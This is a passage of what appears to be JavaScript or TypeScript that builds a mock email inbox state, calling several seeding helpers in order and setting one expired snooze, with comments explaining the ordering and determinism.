  // do not depend on the seed or on changes to the random set.
  seedFixtures(state, T);
  // Runs before the random set for the same reason; the result is kept because seedOrganiser needs
  // these conversations.
  const reviewThreads = seedReviewThreads(state, T);
  seedBulk(state, r, T);
  // One snooze that has already run out: the conversation is back in the inbox.
  const woke = state.threads.find(
    (t) => t.folder === 'inbox' && t.snoozedUntil === null && t.split === null && t.seq > 30,
  );
  // The search passes over the first 30 conversations and over those with a split, so the
  // hand-written ones are left alone and the match is an ordinary random one. Two hours before T
  // lies in the past, which gives a snooze that is set but over.
  if (woke) woke.snoozedUntil = T - 2 * HOUR;
  // Has to follow seedReviewThreads, whose conversations it is given.
  seedOrganiser(state, T, { reviewThreads });
  // Added last, so the numbering of the conversations above does not depend on it.
  seedHostile(state, T);
  return state;
}
